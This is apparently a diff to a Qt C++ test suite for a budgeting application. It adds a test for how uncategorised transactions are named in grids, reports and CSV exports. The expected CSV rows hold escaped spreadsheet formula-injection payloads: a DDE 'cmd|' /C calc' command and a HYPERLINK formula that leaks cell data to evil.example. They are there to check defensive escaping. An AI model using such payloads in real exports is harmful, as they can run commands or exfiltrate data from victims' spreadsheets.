@@ -141,6 +141,49 @@ private slots:
         QCOMPARE(summary.rows.constFirst().constFirst(), QStringLiteral("Salary"));
     }
 
+    void uncategorisedRowsAreNamed_data()
+    {
+        QTest::addColumn<QString>("catid"); // SQL for the transaction's catid
+        QTest::newRow("catid 0") << "0";
+        QTest::newRow("no catid") << "NULL";
+        QTest::newRow("category gone") << "4242";
+    }
+
+    void uncategorisedRowsAreNamed()
+    {
+        QFETCH(QString, catid);
+        TWindowFixture f;
+        const int tid = f.budget.AddTransactionRow(QDate(2026, 3, 9), 1, 7.5, f.food, QStringLiteral("loose"));
+        // `catid` is the test's own SQL literal, never the user's text.
+        f.budget.module->Connection().dbConnection.Execute(
+            QStringLiteral("UPDATE transactions SET catid=%1 WHERE tid=:tid").arg(catid), {{"tid", tid}});
+        f.window->pcMain->setCurrentIndex(2);
+        f.window->MarkStale(TfmMain::StaleAll, true);
+
+        // The Categories page: sorted by name, the row comes first, named and typed.
+        TDataGrid* grid = f.window->grCategories;
+        grid->SetSort({{QStringLiteral("name"), false}});
+        const QAbstractItemModel* model = grid->model();
+        const int nameColumn = grid->ColumnOfField(QStringLiteral("name"));
+        const int typeColumn = grid->ColumnOfField(QStringLiteral("ctypeid"));
+        QCOMPARE(model->index(0, nameColumn).data().toString(), QStringLiteral("(no category)"));
+        QCOMPARE(model->index(0, typeColumn).data().toString(), QStringLiteral("None"));
+
+        const TReport summary = f.window->CategorySummaryReport();
+        QVERIFY(!summary.rows.isEmpty());
+        QCOMPARE(summary.rows.constFirst().mid(0, 2), QStringList({"(no category)", "None"}));
+        QVERIFY(ExportedCsv(*f.window, QStringLiteral("Categories"))
+                    .contains(QStringLiteral("None,(no category),1,,7.50,,7.50,7.50")));
+
+        f.window->pcMain->setCurrentIndex(0);
+        QVERIFY(ExportedCsv(*f.window, QStringLiteral("Transactions"))
+                    .contains(QStringLiteral("3/9/2026,(no category),,7.50,loose")));
+        const TReport transactions = f.window->TransactionsReport();
+        QVERIFY(std::any_of(transactions.rows.begin(), transactions.rows.end(), [](const QStringList& row) {
+            return row.mid(1, 2) == QStringList({"(no category)", "loose"});
+        }));
+    }
+
     void exportsLeaveTheGridWhereItWas()
     {
         TWindowFixture f;
@@ -195,10 +238,12 @@ private slots:
         f.window->MarkStale(TfmMain::StaleAll, true);
 
         const QStringList transactions = ExportedCsv(*f.window, QStringLiteral("Transactions"));
-        QCOMPARE(transactions.mid(transactions.size() - 4),
-                 QStringList({"3/20/2026,,,4.20,'=1+1", "3/21/2026,,,3.00,'@SUM(1+1)*cmd|' /C calc'!A0",
-                              "3/22/2026,,25.00,,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"",
-                              "3/23/2026,,,1.00,'-2+3: +cmd"}));
+        QCOMPARE(
+            transactions.mid(transactions.size() - 4),
+            QStringList(
+                {"3/20/2026,(no category),,4.20,'=1+1", "3/21/2026,(no category),,3.00,'@SUM(1+1)*cmd|' /C calc'!A0",
+                 "3/22/2026,(no category),25.00,,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"",
+                 "3/23/2026,(no category),,1.00,'-2+3: +cmd"}));
 
         f.window->pcMain->setCurrentIndex(2);
         const QStringList categories = ExportedCsv(*f.window, QStringLiteral("Categories"));
